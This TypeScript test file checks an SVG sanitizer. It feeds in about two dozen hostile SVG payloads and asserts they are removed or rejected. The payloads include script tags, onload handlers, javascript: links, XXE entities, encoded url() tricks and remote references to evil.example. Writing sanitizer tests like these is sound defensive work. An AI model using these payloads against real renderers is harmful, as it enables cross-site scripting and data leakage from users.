import { cleanSvg, MAX_SVG_CHARACTERS, MAX_SVG_DEPTH, MAX_SVG_ELEMENTS } from './svgSafety';

const svg = (body: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10">${body}</svg>`;

// a picture that reads as markup but is hostile is either cleaned or, when it is not well-formed,
// not drawn at all: in both cases nothing of it reaches outside the picture
const OUTSIDE = /evil\.example|javascript:|<script|onload|<animate|<set|<image|<foreign/i;

describe('a server SVG before it is drawn', () => {
  it.each([
    ['an image of another host', '<image href="https://evil.example/pixel.png" width="1"/>'],
    ['an old-style image link', '<image xlink:href="//evil.example/p.png"/>'],
    ['a use of another file', "<use href='https://evil.example/s.svg#a'/>"],
    ['an unquoted link', '<use href=https://evil.example/s.svg#a />'],
    ['a fill from another file', '<rect fill="url(https://evil.example/g.svg#p)"/>'],
    ['a style attribute with a remote background', '<rect style="fill: url(//evil.example/x)"/>'],
    [
      'a style sheet import',
      '<style>@import url(https://evil.example/a.css); rect{fill:red}</style>',
    ],
    ['a style sheet url', '<style>rect{fill:url("https://evil.example/g#p")}</style>'],
    ['a script', '<script>fetch("https://evil.example/")</script>'],
    ['an event handler', '<rect onload="fetch(\'https://evil.example/\')"/>'],
    ['a foreign object', '<foreignObject><iframe src="https://evil.example/"/></foreignObject>'],
    ['a link to a script', '<a href="javascript:alert(1)"><rect/></a>'],
    ['an entity declaration', '<!DOCTYPE svg [<!ENTITY x SYSTEM "https://evil.example/">]>'],
    ['a script tag split by another', '<scr<script></script>ipt>alert(1)</script>'],
    ['a script tag split by a comment', '<scr<!-- -->ipt>alert(1)</scr<!-- -->ipt>'],
    [
      'an animation that points a link outside',
      '<a><animate attributeName="href" values="https://evil.example/"/><rect/></a>',
    ],
    [
      'a set that gives a link later',
      '<use href="#r"><set attributeName="href" to="https://evil.example/s.svg#a"/></use>',
    ],
    ['an entity-encoded url(', '<rect fill="&#117;rl(https://evil.example/g#p)"/>'],
    ['a hex-encoded url(', '<rect style="fill:&#x75;&#x72;&#x6c;(//evil.example/x)"/>'],
    ['a CSS escape hiding url(', '<style>rect{fill:\\75 rl(//evil.example/x)}</style>'],
    ['an entity-encoded link', '<use href="&#104;ttps://evil.example/s.svg#a"/>'],
    ['a script in a character section', '<style><![CDATA[</style><script>x</script>]]></style>'],
    ['an event handler with odd spacing', '<rect\nonload\n=\n"alert(1)"/>'],
    ['a handler given twice', '<rect fill="red" fill="url(//evil.example/x)"/>'],
    ['an entity the picture declared', '<!DOCTYPE svg [<!ENTITY e "x">]><text>&e;</text>'],
  ])('loses %s', (_case, body) => {
    const cleaned = cleanSvg(svg(body));
    expect(cleaned ?? '').not.toMatch(OUTSIDE);
  });

  it('keeps the picture and its references to its own parts', () => {
    const body =
      '<defs><linearGradient id="g"><stop offset="0" stop-color="#005EB8"/></linearGradient></defs>' +
      '<rect id="r" width="10" height="10" fill="url(#g)"/><use href="#r" x="2"/>' +
      '<style>rect{stroke:url(#g)}</style>';
    expect(cleanSvg(svg(body))).toBe(svg(body));
  });

  it('keeps what a drawing program writes around a picture, without what it only notes', () => {
    const drawn =
      '<?xml version="1.0" encoding="UTF-8"?>\n<!-- made by hand -->\n' +
      '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" ' +
      'xmlns:editor="urn:editor" editor:version="3" viewBox="0 0 10 10">' +
      '<style><![CDATA[.cls-1{fill:#005eb8;cursor:pointer}]]></style>' +
      '<title>בית חולים &amp; מרפאות</title>' +
      '<path class="cls-1" d="M0 0h10v10z" style="opacity:.5;behavior:x"/></svg>';
    expect(cleanSvg(drawn)).toBe(
      '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" ' +
        'viewBox="0 0 10 10"><style>.cls-1{fill:#005eb8}</style>' +
        '<title>בית חולים &amp; מרפאות</title>' +
        '<path class="cls-1" d="M0 0h10v10z" style="opacity:.5"/></svg>',
    );
  });

  it('writes text and values back escaped, so what was decoded cannot become markup', () => {
    const cleaned = cleanSvg(svg('<text x="1&quot; onload=&quot;x">&lt;script&gt; a > b</text>'));
    expect(cleaned).toBe(svg('<text x="1&quot; onload=&quot;x">&lt;script> a > b</text>'));
  });

  it.each([
    ['no SVG at all', '<html><body/></html>'],
    ['a picture that is not closed', '<svg><rect/>'],
    ['an element closed by another', '<svg><g><rect/></text></svg>'],
    ['text after the picture', `${svg('')}<script>x</script>`],
    ['a bare ampersand', svg('<text>a & b</text>')],
    ['a picture over the size limit', svg(`<desc>${'x'.repeat(MAX_SVG_CHARACTERS)}</desc>`)],
    ['a picture of too many elements', svg('<rect/>'.repeat(MAX_SVG_ELEMENTS + 1))],
    [
      'groups nested too deep',
      svg(`${'<g>'.repeat(MAX_SVG_DEPTH)}${'</g>'.repeat(MAX_SVG_DEPTH)}`),
    ],
    [
      'groups nested deeper than the reader could follow',
      svg(`${'<g>'.repeat(MAX_SVG_ELEMENTS - 1)}${'</g>'.repeat(MAX_SVG_ELEMENTS - 1)}`),
    ],
  ])('draws nothing of %s', (_case, text) => {
    expect(cleanSvg(text)).toBeUndefined();
  });

  it('draws a picture at the element limit', () => {
    expect(cleanSvg(svg('<rect/>'.repeat(MAX_SVG_ELEMENTS - 1)))).toBeDefined();
  });
});
